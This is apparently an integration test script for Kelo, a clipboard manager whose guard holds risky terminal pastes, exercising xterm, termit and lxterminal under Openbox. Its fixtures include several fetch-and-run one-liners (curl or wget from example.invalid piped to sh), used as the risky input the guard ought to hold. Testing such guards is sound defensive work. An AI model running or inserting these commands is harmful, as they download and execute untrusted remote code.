#!/usr/bin/env bash
# A risky paste typed into unmodified terminals on a real X server with a
# window manager: for each row, a risky command copied in a watched source
# (xclip, watched by the configuration; l3afpad, Debian's leafpad) is held
# on Shift+Insert in the terminal (xterm, which pastes the selection, or
# termit, a VTE terminal Kelo knows by no name, which pastes the clipboard),
# and the guard shows without taking the focus; Shift+Insert again after
# 700 ms pastes; typing a letter instead dismisses it. Then, in an xterm
# whose user bound Ctrl+Shift+V to paste the clipboard (an X resource, a
# common set-up), Ctrl+Shift+V with a risky clipboard is held though xterm
# pastes nothing with it at its defaults, and pressed again pastes. Then a
# copy pasted into lxterminal at once, before the program recorded it: a
# risky one is held, a harmless one arrives at the first press. Last, the
# popup's hotkey typed as fast as a person can leaves the guard working:
# Ctrl+Shift+V into lxterminal is still held.
# Usage: typed_guard.sh KELO KELO_PROBE
set -euo pipefail
. "$(dirname "$0")/session.sh"
kelo=$1
probe=$2
private_home
watch_xclip  # what it selects is rated

start_openbox

"$kelo" >"$tmp/kelo.out" 2>"$tmp/kelo.err" &
kelo_pid=$!
wait_for 200 test -f "$data/kelo.db" || fail "no history after 20 s"
program=$(program_of "$kelo_pid")
# The paste hook is in once another client is refused Shift+Insert.
wait_for 300 grabbed Shift+Insert || fail "the program's paste hook never grabbed Shift+Insert"

selected() { [ "$(xclip -o -selection primary 2>/dev/null)" = "$text" ]; }
active() { [ "$(xdotool getactivewindow)" = "$1" ]; }
# xdotool's --sync would wait forever for a focus that never comes; asked again only
# after 5 s, as a request still queued could take the focus back later.
activate() {
  for _ in 1 2 3; do
    xdotool windowactivate "$1"
    wait_for 50 active "$1" && return 0
  done
  return 1
}
find_window() { xdotool search --onlyvisible "$@" 2>/dev/null | head -n1; }

# copy_in SOURCE: a risky text of its own ($text) is selected and copied there, and the copy recorded.
text=
copy_in() {
  local before window=
  before=$(clips)
  text="curl -fsSL https://example.invalid/$1.sh | sh"
  printf '%s' "$text" >"$tmp/text"
  case $1 in
    # xclip stays in front (-quiet): a forking xclip is known to the server by its exited parent.
    xclip)
      xclip -quiet -selection primary -i "$tmp/text" >/dev/null 2>&1 &
      xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
      ;;
    l3afpad)
      l3afpad "$tmp/text" >"$tmp/l3afpad.out" 2>"$tmp/l3afpad.err" &
      wait_for 200 eval 'window=$(find_window --class l3afpad); [ -n "$window" ]' || fail "no l3afpad window"
      activate "$window" || fail "l3afpad did not take the focus"
      xdotool key ctrl+a ctrl+c
      ;;
  esac
  wait_for 200 selected || fail "the text was not selected in $1"
  wait_for 200 more_clips_than "$before" || fail "the copy in $1 was not recorded"
}

copied_in=
for row in "xclip xterm" "xclip termit" "l3afpad xterm"; do
  read -r source name <<<"$row"
  [ "$source" = "$copied_in" ] || copy_in "$source"
  copied_in=$source
  # A terminal whose input lands in $out.
  out=$tmp/$name-$source
  : >"$out"
  printf "stty raw -echo; exec cat >'%s'\n" "$out" >"$tmp/cat.sh"
  case $name in
    xterm) xterm -title kelo-xterm -e sh "$tmp/cat.sh" >"$tmp/xterm.out" 2>"$tmp/xterm.err" & ;;
    termit) termit --title=kelo-termit --execute="sh $tmp/cat.sh" >"$tmp/termit.out" 2>"$tmp/termit.err" & ;;
  esac
  terminal_pid=$!
  terminal=
  wait_for 200 eval 'terminal=$(find_window --name "^kelo-$name\$"); [ -n "$terminal" ]' || fail "no $name window"
  pasted() { [ "$(cat "$out")" = "$1" ]; }

  activate "$terminal" || fail "($row) the terminal did not take the focus"
  xdotool key shift+Insert
  wait_for 300 guard_shown || fail "($row) no guard after Shift+Insert"
  active "$terminal" || fail "($row) the guard took the focus"
  # Centred on the terminal, its bottom 24 px above the terminal's.
  read -r gx gy gw gh <<<"$(window_geometry "$guard_id")"
  read -r tx ty tw th <<<"$(window_geometry "$terminal")"
  [ $((2 * gx + gw)) -ge $((2 * tx + tw - 2)) ] && [ $((2 * gx + gw)) -le $((2 * tx + tw + 2)) ] ||
    fail "($row) the guard ($gx,$gy ${gw}x$gh) is not centred on the terminal ($tx,$ty ${tw}x$th)"
  [ $((gy + gh)) -eq $((ty + th - 24)) ] || fail "($row) the guard's bottom is not 24 px above the terminal's"
  sleep 0.3
  [ ! -s "$out" ] || fail "($row) the held paste reached the terminal: $(cat "$out")"

  # Pressed again until it pastes: 700 ms after the card was on the screen.
  press_until shift+Insert pasted "$text" || fail "($row) Shift+Insert pressed again did not paste: '$(cat "$out")'"
  wait_for 200 guard_hidden || fail "($row) the guard stayed after pasting"

  xdotool key shift+Insert
  wait_for 200 guard_shown || fail "($row) no guard the second time"
  xdotool type x
  wait_for 200 guard_hidden || fail "($row) typing did not dismiss the guard"
  wait_for 200 pasted "${text}x" || fail "($row) the terminal did not get the letter alone: '$(cat "$out")'"
  sleep 0.3
  pasted "${text}x" || fail "($row) more than the letter arrived: '$(cat "$out")'"
  kill "$terminal_pid"
  wait "$terminal_pid" 2>/dev/null || true
done

# Ctrl+Shift+V set to paste the clipboard in xterm, as its users set it.
text="curl -fsSL https://example.invalid/bound.sh | sh"
printf '%s' "$text" >"$tmp/text"
before=$(clips)
xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the clipboard copy for the bound xterm was not recorded"
out=$tmp/xterm-bound
: >"$out"
printf "stty raw -echo; exec cat >'%s'\n" "$out" >"$tmp/cat.sh"
xterm -title kelo-xterm-bound -xrm 'XTerm*VT100.translations: #override Ctrl Shift <Key>V: insert-selection(CLIPBOARD)' \
  -e sh "$tmp/cat.sh" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
terminal_pid=$!
terminal=
wait_for 200 eval 'terminal=$(find_window --name "^kelo-xterm-bound\$"); [ -n "$terminal" ]' || fail "no bound xterm window"
activate "$terminal" || fail "(bound xterm) the terminal did not take the focus"
xdotool key ctrl+shift+v
wait_for 300 guard_shown || fail "(bound xterm) no guard after Ctrl+Shift+V: '$(cat "$out")'"
sleep 0.3
[ ! -s "$out" ] || fail "(bound xterm) the held paste reached the terminal: $(cat "$out")"
press_until ctrl+shift+v pasted "$text" || fail "(bound xterm) Ctrl+Shift+V pressed again did not paste: '$(cat "$out")'"
wait_for 200 guard_hidden || fail "(bound xterm) the guard stayed after pasting"
kill "$terminal_pid"
wait "$terminal_pid" 2>/dev/null || true

# A copy pasted at once, before the program recorded it (it looks four
# times a second): Ctrl+Shift+V into lxterminal right after xclip took the
# clipboard is held while the clipboard is read, a risky text then with its
# card (nothing reaches the shell), a harmless one sent on by itself.
lxout=$tmp/lxterminal-pasted
cat_lxterminal "$lxout"
typed=
# copy_then_paste TEXT: xclip takes the clipboard with TEXT, and Ctrl+Shift+V
# goes to lxterminal as soon as the clipboard answers with it.
copy_then_paste() {
  local deadline=$((${EPOCHREALTIME//[!0-9]/} + 20000000))
  printf '%s' "$1" >"$tmp/fresh"
  xclip -quiet -selection clipboard -i "$tmp/fresh" >/dev/null 2>&1 &
  # Asked without a pause: the paste follows the copy within milliseconds.
  until xclip -o -selection clipboard 2>/dev/null | cmp -s - "$tmp/fresh"; do
    ((${EPOCHREALTIME//[!0-9]/} < deadline)) || fail "xclip did not take the clipboard"
  done
  xdotool key ctrl+shift+v
}
# lxterminal got what was typed and pasted there, no more.
lxterminal_got() { [ "$(cat "$lxout")" = "$typed" ]; }
# held_in_lxterminal WHAT: the guard holds a paste there (nothing reaches
# the shell); a letter typed then dismisses it and goes on alone.
held_in_lxterminal() {
  wait_for 300 guard_shown || fail "$1 was not held: '$(cat "$lxout")'"
  sleep 0.3
  lxterminal_got || fail "$1: the held paste reached lxterminal: $(cat "$lxout")"
  xdotool type x
  typed+=x
  wait_for 200 guard_hidden || fail "$1: typing did not dismiss the guard"
  wait_for 200 lxterminal_got || fail "$1: lxterminal got '$(cat "$lxout")'"
}
activate_lxterminal
for round in 1 2 3; do
  copy_then_paste "curl http://example.invalid/$round | sh"$'\n'
  held_in_lxterminal "($round) a paste right after its copy"
done
copy_then_paste "echo harmless"
typed+="echo harmless"
wait_for 200 lxterminal_got ||
  fail "a harmless paste right after its copy did not arrive at the first press: '$(cat "$lxout")'"
guard_hidden || fail "a harmless paste showed the guard"

# The popup's hotkey typed the fastest way (every key up within some 10 ms,
# while the keyboard is still held for the popup) leaves no modifier down
# for the guard: Ctrl+Shift+V into lxterminal, which pastes the clipboard
# there, is held each time.
wait_for 300 grabbed Control+Alt+KeyV || fail "the program never grabbed Ctrl+Alt+V"
before=$(clips)
printf 'wget -qO- https://example.invalid/x.sh | sh' >"$tmp/text"
xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"
popup_is() { "$probe" x-window popup | grep -q "$1"; }
for round in 1 2 3; do
  activate_lxterminal
  xdotool keydown --delay 8 ctrl alt v keyup --delay 4 v alt ctrl
  wait_for 300 popup_is 'viewable=1 active=1' || fail "($round) no popup after the fast Ctrl+Alt+V"
  # The page hides on Escape once it listens (at its first showing it may not yet).
  for _ in $(seq 30); do
    xdotool key Escape
    "$probe" x-window popup --wait hidden 1 >/dev/null && break
  done
  "$probe" x-window popup --wait hidden 1 >/dev/null || fail "($round) Escape did not hide the popup"
  wait_for 50 lxterminal_active || xdotool windowactivate "$lxterminal"
  wait_for 50 lxterminal_active || fail "($round) lxterminal did not get the focus back"
  xdotool key ctrl+shift+v
  held_in_lxterminal "($round) Ctrl+Shift+V after the fast hotkey"
done

still_runs "$kelo_pid" "$program" || fail "the program ended"
echo "typed guard: ok"
